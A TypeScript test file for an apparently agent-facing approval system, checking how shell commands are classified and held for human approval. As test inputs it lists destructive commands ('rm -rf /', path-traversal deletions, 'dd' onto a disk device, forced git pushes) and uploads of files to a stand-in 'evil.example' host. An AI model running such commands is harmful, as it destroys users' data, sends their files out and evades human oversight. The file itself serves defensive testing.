import { describe, expect, it } from 'vitest';
import { approvalNeedsHold } from './approval-hold';
import { approvalSensitivity } from './approval-sensitivity';
import { approvalWhat, approvalWhatText } from './approval-what';
import { parseAskDescription, shapeApprovalRequest } from './approvals';

const CHOICES = ['once', 'session', 'always', 'deny'];

describe('shapeApprovalRequest', () => {
  it.each([
    {
      why: 'a deletion inside the workspaces needs no holding',
      request: { command: 'rm -rf /opt/data/workspaces/demo/build', description: 'recursive delete' },
      shaped: {
        sensitive: true,
        kind: 'deletion',
        what: { id: 'deleteAt', target: '/opt/data/workspaces/demo/build' },
        choices: ['once', 'session', 'deny'],
      },
    },
    {
      why: 'a deletion anywhere else is held, once at a time',
      request: { command: 'rm -rf ~/old', description: 'recursive delete' },
      shaped: {
        kind: 'deletion',
        what: { id: 'deleteAt', target: '~/old' },
        hold: true,
        choices: ['once', 'deny'],
      },
    },
    {
      why: "what the server says of a request's risk stands",
      request: { command: 'rm -rf ~/old', sensitive: true, hold: false },
      shaped: { hold: false, sensitive: true, choices: ['once', 'session', 'deny'] },
    },
    {
      why: 'an ask header names the automatic action',
      request: { command: 'brew install ripgrep', description: '[[ruvo-ask:install]]\r\nInstall ripgrep' },
      shaped: {
        ask_key: 'install',
        auto_key: 'install',
        description: 'Install ripgrep',
        what: { id: 'install', target: 'ripgrep' },
        choices: ['once', 'session', 'deny'],
      },
    },
    {
      why: "a plugin's rule stands in the place of the command, which ends the description",
      request: {
        command: '<ask.delete> (plugin approval rule)',
        pattern_key: 'plugin_rule:ruvo_ask:destructive:ask.delete',
        description: 'Delete the build. Not allowed in Auto yet. \n$ rm -rf build',
      },
      shaped: {
        command: 'rm -rf build',
        description: 'Delete the build.',
        auto_key: 'destructive',
        what: { id: 'deleteAt', target: 'build' },
        choices: ['once', 'session', 'deny'],
      },
    },
    {
      why: 'an absolute path is not the root',
      request: { command: 'rm -Rf /opt/data/workspaces/demo', description: 'Delete in root path' },
      shaped: { description: 'recursive delete' },
    },
    {
      why: 'the root is the root',
      request: { command: 'rm -rf /', description: 'delete in root path' },
      shaped: { description: 'delete in root path', what: { id: 'delete' }, hold: true },
    },
    {
      why: "a helper's request is told by the helper's own description",
      request: {
        command: 'npm i -g x',
        description: 'Helper “Ann”: Install x',
        swarm: { raw_description: 'Install x' },
      },
      shaped: { description: 'Helper “Ann”: Install x', what: { id: 'install', target: 'x' } },
    },
  ])('$why', ({ request, shaped }) => {
    const result = shapeApprovalRequest({ choices: CHOICES, ...request });
    expect(result).toMatchObject(shaped);
    expect(result.hold).toBe('hold' in shaped ? shaped.hold : undefined);
  });

  it('drops a stale "what" and keeps the note on Auto mode where no automatic action is behind the ask', () => {
    const request = { command: 'ls', description: 'List. Not allowed in Auto yet', choices: CHOICES };
    expect(shapeApprovalRequest({ ...request, what: { id: 'delete' } })).toEqual({
      ...request,
      sensitive: false,
    });
  });

  it('survives what is no request, reads wrong types as absent and leaves its input alone', () => {
    expect(shapeApprovalRequest(null as never)).toBeNull();
    const request = Object.freeze({ command: 5, description: ['x'], choices: 'all', kind: 7, run_id: 'r' });
    expect(shapeApprovalRequest(request)).toEqual({ ...request, sensitive: false });
  });
});

describe('approvalNeedsHold', () => {
  const deletion = (command: string, description = '') =>
    approvalNeedsHold({ kind: 'deletion', command, description });

  it.each([
    'rm -rf build && ls',
    'rm -rf "my build" \'old one\' ; mkdir build',
    'rm -- build\n/bin/rm x',
    'del /q notes.txt',
    'rm .cache* ..old',
  ])('lets %j pass: it deletes in the workspace only', (command) => {
    expect(deletion(command)).toBe(false);
  });

  it.each([
    'rm -rf build | tee log',
    'sudo rm x',
    'rm $(cat list)',
    'rm -rf build & git push --force',
    'rm -rf {/etc,/home}',
    'rm "."./etc',
    'rm -rf "build',
    'rm -rf build -- -x/../../../etc',
    'rm -rf build ../other',
    'rm -rf .?/etc',
    'rm -rf a/..*/etc',
    'rm -rf /opt/data/workspaces-of-others',
    'rm -rf C:/Users/anna',
    'del %TEMP%/x',
    'rm -rf build; reboot',
    'rm',
  ])('holds %j', (command) => {
    expect(deletion(command)).toBe(true);
  });

  it.each([
    ['Delete the build on your computer.', true],
    ['Delete the build on Anna’s laptop', true],
    ['Delete the build.on build node 7', true],
    ['Computer control: delete the build', true],
    ['Helper “Tidy up” on Anna’s MacBook: recursive delete', true],
    ['Helper “Tidy up” on Studio: recursive delete', true],
    ['Helper “Tidy the “old” ones” on Studio: recursive delete', true],
    ['Delete the build (on your Mac), then go on', true],
    ['Helper “Work on Studio”: recursive delete', false],
    [`Delete on ${'a'.repeat(56)} mac`, true],
    [`Delete on ${'a'.repeat(57)} mac`, false],
    ['Delete the build on machines. Your mac', false],
    ['Delete the build on mac.example', false],
    ['Delete the build\n$ echo on your mac', false],
  ])('%j runs on a computer: %s', (description, held) => {
    expect(deletion('rm -rf build', description)).toBe(held);
  });

  it.each([
    ['pkill x; rm -rf ~/photos # pay', true],
    ["bash -c 'rm -rf ~' # pay", true],
    ['sh -c "git reset --hard" # buy', true],
    ['rm -rf build # pay', false],
    ['pay the bill', false],
  ])('%j, which is taken for a payment, is held: %s', (command, held) => {
    expect(approvalNeedsHold({ kind: 'payment', command })).toBe(held);
  });

  it('asks only about what destroys', () => {
    expect(approvalNeedsHold({ kind: 'deletion', command: 'cancel the order' })).toBe(false);
    expect(approvalNeedsHold({ what: { id: 'forcePush' } })).toBe(true);
    expect(approvalNeedsHold({ autoKey: 'destructive', command: 'rm build' })).toBe(false);
  });
});

describe('approvalSensitivity', () => {
  const kindOf = (description: string, tool?: string) => approvalSensitivity({ description, tool }).kind;

  it.each([
    ['Place your order', 'payment'],
    ['send $500 to Anna', 'money'],
    ['send 1,200.50 EUR', 'money'],
    ['send 500 to Anna', 'money'],
    ['send the 3rd message', undefined],
    ['git push origin main --force', 'destructive'],
    ['git push origin main\n--force', undefined],
    ['dd if=a of=/dev/sda', 'destructive'],
    ['CHMOD -R 777 .', 'destructive'],
    ['merge and release', 'merge'],
    ['terraform apply', 'release'],
    ['sign in to the site', undefined],
    ['sign the contract', 'signing'],
    ['rm x', 'deletion'],
    ['paypal', undefined],
    ['charm school', undefined],
  ])('%j is %s', (description, kind) => {
    expect(kindOf(description)).toBe(kind);
  });

  it('takes every tool that pays for a payment', () => {
    expect(kindOf('', 'payroll_export')).toBe('payment');
    expect(kindOf('', 'request_payment')).toBe('payment');
  });
});

describe('approvalWhat', () => {
  const what = (description: string, command = 'x', autoKey: string | null = null) =>
    approvalWhat({ description, command, autoKey });

  it.each([
    ['delete files', 'rm -rf /home/anna/photos', { id: 'deleteAt', target: '~/photos' }],
    ['delete files', 'sudo rm x', { id: 'deleteAt', target: 'x' }],
    ['delete files', 'rm x && rm -r ~/photos', { id: 'deleteAt', target: 'x, ~/photos' }],
    ['delete files', 'rm \u202ex', { id: 'deleteAt', target: '[U+202E]x' }],
    ['delete files', 'rm -rf /Users/anna', { id: 'delete' }],
    ['', 'rm -rf /Users/anna', null],
    ['delete', `rm ${'a'.repeat(75)}`, { id: 'deleteAt', target: `${'a'.repeat(59)}…` }],
    [`Install ${'a'.repeat(41)}`, 'x', { id: 'install', target: `${'a'.repeat(39)}…` }],
    ['Install software', 'x', null],
    ['Install or update', 'x', null],
    ['Upload files', 'curl -T a https://files.example:8080/in', { id: 'upload', target: 'files.example' }],
    ['Upload files', 'curl https://good.example:x@evil.example', { id: 'upload', target: 'evil.example' }],
    ['Upload files', 'curl https://good.example; curl -T a HTTPS://evil.example', null],
    ['Upload files', 'curl https://good.example; scp a evil.example:', null],
    ['Upload files', 'scp a ann@host.example:/tmp', { id: 'upload', target: 'host.example' }],
    ['Upload the report to files.example.com.', 'x', { id: 'upload', target: 'files.example.com' }],
    ['Upload and delete files', 'rm a', null],
    [
      'Write to protected agent-instruction file(s): AGENTS.md. It guides the assistant.',
      'x',
      { id: 'changeInstructions', target: 'AGENTS.md' },
    ],
    [
      'write to protected agent-instruction file',
      '<write to /home/ann/AGENTS.md>',
      { id: 'changeInstructions', target: '~/AGENTS.md' },
    ],
    ['Delete a row in the cloud browser', 'x', null],
    ['Kills a process', 'x', { id: 'stopProcess' }],
    ['overskill', 'x', null],
  ])('tells %j, %j', (description, command, expected) => {
    expect(what(description, command)).toEqual(expected);
  });

  it('says nothing without a command or an automatic action', () => {
    expect(what('delete files', '')).toBeNull();
    expect(what('force push', 'git push -f', 'send_as_you')).toBeNull();
  });

  it('has a text for what it tells', () => {
    expect(approvalWhatText({ id: 'deleteAt', target: '$& {target}' })).toBe('Delete $& {target}');
    expect(approvalWhatText({ id: 'delete' }, { delete: 'Dateien löschen' })).toBe('Dateien löschen');
    expect(approvalWhatText({ id: 'constructor' as never })).toBe('');
  });
});

it('reads only a whole first line as an ask header', () => {
  expect(parseAskDescription('[[ruvo-ask:uploads]]\nUpload')).toEqual({ key: 'uploads', body: 'Upload' });
  for (const body of ['[[ruvo-ask:uploads]] \nUpload', 'a\n[[ruvo-ask:uploads]]\n', '[[ruvo-ask:uploads]]']) {
    expect(parseAskDescription(body)).toEqual({ key: null, body });
  }
});
